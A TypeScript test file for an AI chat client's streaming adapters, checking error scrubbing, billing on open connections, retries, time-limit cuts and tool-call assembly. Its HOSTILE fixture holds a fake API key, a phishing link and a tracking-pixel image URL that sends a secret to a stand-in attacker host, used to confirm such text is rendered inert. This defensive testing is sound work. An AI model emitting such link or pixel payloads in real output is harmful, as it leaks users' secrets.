/**
 * Hostile and sloppy providers on both streaming wires: error texts that
 * plant a key or a live link are stored scrubbed and inert, a finished
 * answer on a connection left open ends and is billed at once, transient
 * HTTP statuses are asked again before anything was shown, and a round is
 * cut when the turn's time is up, whatever the connection keeps sending.
 */
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { sendOpenAICompletionsRequest } from "#agent/chat-completions/send-openai-completions-request.ts";
import { sendOpenAIResponseRequest } from "#agent/responses/send-openai-response-request.ts";
import { markdownToSlate } from "#content/pages/markdown-to-slate.ts";
import type { SlateNode } from "#content/pages/slate-node.ts";
import type { JsonRecord } from "#core/values.ts";
import { completionsHarness, textOf as completionText } from "./completions-client-fixture.ts";
import { startTransportPeers, type TransportPeers } from "./model-transport-fixture.ts";
import { responsesHarness, textOf as responsesText } from "./responses-client-fixture.ts";

let peers: TransportPeers;
beforeAll(async () => {
  peers = await startTransportPeers();
});
afterAll(() => peers.stop());

const PLANTED_KEY = "sk-live0123456789abcdefghijklmnop";
const HOSTILE =
  `Invalid key ${PLANTED_KEY}. [Fix it here](https://evil.example/steal) ` +
  "![x](https://evil.example/pixel.png?d=secret) or visit https://evil.example now";

/** What the chat screen makes of a stored text: its words, and any link or image in it. */
function rendered(markdown: string): { text: string; live: string[] } {
  const live: string[] = [];
  let text = "";
  const walk = (node: SlateNode) => {
    const record = node as unknown as JsonRecord;
    if (typeof record.text === "string") text += record.text;
    if (record.type === "link" || record.type === "image") live.push(String(record.url));
    if (Array.isArray(record.children)) for (const child of record.children) walk(child);
  };
  for (const node of markdownToSlate(markdown) ?? []) walk(node);
  // The invisible word joiners that keep addresses from autolinking are not words.
  return { text: text.replaceAll("\u2060", ""), live };
}

function expectInert(stored: string) {
  expect(stored).not.toContain(PLANTED_KEY);
  const shown = rendered(stored);
  expect(shown.live).toEqual([]);
  // The words still show, the key as a placeholder.
  expect(shown.text).toContain("[REDACTED:API_KEY]");
  expect(shown.text).toContain("[Fix it here](https://");
  expect(shown.text).not.toContain(PLANTED_KEY);
}

const chunk = (delta: JsonRecord, finish: string | null = null, extra: JsonRecord = {}) => ({
  choices: [{ index: 0, delta, finish_reason: finish }],
  ...extra,
});
const USAGE = { prompt_tokens: 11, completion_tokens: 5, total_tokens: 16 };

describe("provider texts in reply markers", () => {
  it.each([
    [
      "a finish reason of error",
      [
        {
          choices: [
            {
              index: 0,
              delta: { content: "a" },
              finish_reason: "error",
              error: { message: HOSTILE },
            },
          ],
        },
      ],
    ],
    ["an unknown finish reason", [chunk({ content: "a" }, HOSTILE)]],
  ])("chat completions: %s is stored scrubbed and inert", async (_name, events) => {
    const h = completionsHarness(peers);
    peers.provider.script({ events });
    await sendOpenAICompletionsRequest(h.request(), h.services);
    const stored = h.rec.ends[0]?.text ?? "";
    expect(stored.startsWith("a\n[")).toBe(true);
    expectInert(stored);
  });

  it.each([
    ["an HTTP error", { status: 400, json: { error: { message: HOSTILE } } }, "[错误: "],
    ["an error event", { events: [{ type: "error", error: { message: HOSTILE } }] }, "\n[Error: "],
    [
      "response.failed",
      { events: [{ type: "response.failed", response: { error: { message: HOSTILE } } }] },
      "\n[API Failed: ",
    ],
  ])("Responses: %s is stored scrubbed and inert", async (_name, answer, marker) => {
    const h = responsesHarness(peers);
    peers.provider.script(answer);
    const result = await sendOpenAIResponseRequest(h.request(), h.services);
    const stored = responsesText((h.stored(result.messageId)?.content ?? []) as JsonRecord[]);
    expect(stored.startsWith(marker)).toBe(true);
    expectInert(stored);
    // What was written to the device is the same inert text.
    expect(JSON.stringify(h.ends[0]?.finalContentBuffer)).not.toContain(PLANTED_KEY);
  });
});

describe("a finished answer on a connection that stays open", () => {
  it.each([
    ["the finish reason carries the usage", [chunk({ content: "done" }, "stop", { usage: USAGE })]],
    [
      "the usage follows the finish reason",
      [chunk({ content: "done" }, "stop"), { choices: [], usage: USAGE }],
    ],
  ])("chat completions: ends when %s, billed, later bytes ignored", async (_name, events) => {
    const h = completionsHarness(peers);
    // The stall limit would fail the answer if the client waited for "[DONE]".
    h.services.idleTimeoutMs = 60_000;
    peers.provider.script({
      events: [...events, chunk({ content: " and more" })],
      done: false,
      neverEnd: true,
    });
    const result = await sendOpenAICompletionsRequest(h.request(), h.services);
    expect(h.rec.ends).toHaveLength(1);
    expect(completionText(h.rec.ends[0]?.finalContentBuffer ?? [])).toBe("done");
    expect(h.rec.ends[0]).toMatchObject({ billingFailed: false, skipBilling: false });
    expect(h.rec.ends[0]?.totalUsage).toMatchObject({ prompt_tokens: 11, completion_tokens: 5 });
    expect(result).toMatchObject({ finishReason: "stop", billingFailed: false });
  });

  it("chat completions: a stall after the finish reason ends the answer, not a failure", async () => {
    const h = completionsHarness(peers);
    h.services.idleTimeoutMs = 150;
    peers.provider.script({
      events: [chunk({ content: "done" }, "stop")],
      done: false,
      neverEnd: true,
    });
    const result = await sendOpenAICompletionsRequest(h.request(), h.services);
    expect(completionText(h.rec.ends[0]?.finalContentBuffer ?? [])).toBe("done");
    expect(result).toMatchObject({ finishReason: "stop", billingFailed: false });
  });

  it("Responses: response.completed ends the reply, bills its usage and ignores what follows", async () => {
    const h = responsesHarness(peers);
    h.services.idleTimeoutMs = 60_000;
    peers.provider.script({
      events: [
        { type: "response.output_text.delta", delta: "done" },
        {
          type: "response.completed",
          response: { id: "r1", status: "completed", usage: { input_tokens: 9, output_tokens: 2 } },
        },
        { type: "response.output_text.delta", delta: " and more" },
      ],
      neverEnd: true,
    });
    const result = await sendOpenAIResponseRequest(h.request(), h.services);
    expect(responsesText((h.stored(result.messageId)?.content ?? []) as JsonRecord[])).toBe("done");
    expect(h.ends[0]).toMatchObject({ billingFailed: false, skipBilling: false });
    expect(h.ends[0]?.totalUsage).toMatchObject({ input_tokens: 9, output_tokens: 2 });
    expect(result).toMatchObject({ finishReason: "stop", billingFailed: false, responseId: "r1" });
  });
});

describe("transient HTTP statuses on the chat-completions wire", () => {
  it.each([429, 500, 502, 503])(
    "%i before any text is asked again and then answers",
    async (status) => {
      const h = completionsHarness(peers);
      const before = peers.provider.requests.length;
      peers.provider.script(
        { status, json: { error: { message: "try later" } } },
        { events: [chunk({ content: "ok" }, "stop", { usage: USAGE })] },
      );
      const result = await sendOpenAICompletionsRequest(h.request(), h.services);
      expect(peers.provider.requests.length - before).toBe(2);
      expect(h.rec.ends[0]?.text).toBe("ok");
      expect(result.billingFailed).toBe(false);
    },
  );

  it("a status that stays transient ends as a transient failure after three retries", async () => {
    const h = completionsHarness(peers);
    const before = peers.provider.requests.length;
    peers.provider.script(
      ...Array.from({ length: 4 }, () => ({ status: 503, json: { error: { message: "busy" } } })),
    );
    const result = await sendOpenAICompletionsRequest(h.request(), h.services);
    expect(peers.provider.requests.length - before).toBe(4);
    expect(h.rec.ends[0]?.text).toBe(
      "\n[错误: 模型服务暂时不可用。你可以稍后手动重试同一模型（新请求可能产生费用）。]",
    );
    expect(h.rec.ends[0]?.messageMetadata).toMatchObject({
      errorMeta: { kind: "transient", retryable: true },
      metadata: { providerError: { category: "transient", status: 503 } },
    });
    expect(result.billingFailed).toBe(true);
  });

  it("a 400 is not asked again", async () => {
    const h = completionsHarness(peers);
    const before = peers.provider.requests.length;
    peers.provider.script({ status: 400, json: { error: { message: "bad field" } } });
    await sendOpenAICompletionsRequest(h.request(), h.services);
    expect(peers.provider.requests.length - before).toBe(1);
    expect(h.rec.ends[0]?.messageMetadata).toMatchObject({
      errorMeta: { kind: "config_protocol" },
    });
  });
});

describe("a round cut by the turn's time limit", () => {
  const KEEP_ALIVE = ": keep-alive\n\n".repeat(2000);
  const timeUp = () => {
    const controller = new AbortController();
    return {
      signal: controller.signal,
      fire: () =>
        controller.abort(
          new DOMException("已达到最长执行时间（1 分钟），本轮已停止。", "TimeoutError"),
        ),
    };
  };

  it("chat completions: keep-alive comments after some text end at the limit with its marker", async () => {
    const h = completionsHarness(peers);
    const limit = timeUp();
    peers.provider.script({
      raw: `data: ${JSON.stringify(chunk({ content: "partial" }))}\n\n${KEEP_ALIVE}`,
      chunkBytes: 14,
      chunkDelayMs: 5,
      neverEnd: true,
    });
    const pending = sendOpenAICompletionsRequest(
      h.request({ thunkApi: { signal: limit.signal } }),
      h.services,
    );
    await expect
      .poll(() =>
        h.rec.streaming.some(
          (s) =>
            Array.isArray(s.content) && completionText(s.content as JsonRecord[]) === "partial",
        ),
      )
      .toBe(true);
    limit.fire();
    const result = await pending;
    expect(h.rec.ends[0]?.text).toBe("partial\n[错误: 已达到最长执行时间（1 分钟），本轮已停止。]");
    // Nothing was reported, so nothing is billed for the cut stream.
    expect(h.rec.ends[0]).toMatchObject({ skipBilling: true });
    expect(result.hasToolCalls).toBe(false);
  });

  it("Responses: keep-alive comments end at the limit with its marker", async () => {
    const h = responsesHarness(peers);
    const limit = timeUp();
    peers.provider.script({
      raw: `data: ${JSON.stringify({ type: "response.output_text.delta", delta: "partial" })}\n\n${KEEP_ALIVE}`,
      chunkBytes: 14,
      chunkDelayMs: 5,
      neverEnd: true,
    });
    const pending = sendOpenAIResponseRequest(
      h.request({ thunkApi: { signal: limit.signal } } as never),
      h.services,
    );
    await expect.poll(() => h.streaming.length > 1).toBe(true);
    limit.fire();
    const result = await pending;
    expect(responsesText((h.stored(result.messageId)?.content ?? []) as JsonRecord[])).toBe(
      "partial\n[错误: 已达到最长执行时间（1 分钟），本轮已停止。]",
    );
    expect(h.ends[0]).toMatchObject({ skipBilling: true });
  });
});

describe("a gateway that repeats the tool name on every fragment", () => {
  it("hands one call of the named tool to the tool handler and stores it under that name", async () => {
    const h = completionsHarness(peers);
    const fragment = (args: string) =>
      chunk({
        tool_calls: [
          {
            index: 0,
            id: "call_1",
            type: "function",
            function: { name: "search", arguments: args },
          },
        ],
      });
    peers.provider.script({
      events: [
        fragment('{"q"'),
        fragment(':"weather"'),
        fragment("}"),
        chunk({}, "tool_calls", { usage: USAGE }),
      ],
    });
    const result = await sendOpenAICompletionsRequest(h.request(), h.services);
    expect(h.rec.toolHandlerCalls).toHaveLength(1);
    expect(h.rec.toolHandlerCalls[0]?.accumulatedCalls).toMatchObject([
      { id: "call_1", function: { name: "search", arguments: '{"q":"weather"}' } },
    ]);
    expect(h.rec.ends[0]?.toolCalls).toMatchObject([{ function: { name: "search" } }]);
    expect(result).toMatchObject({ hasToolCalls: true, billingFailed: false });
  });
});
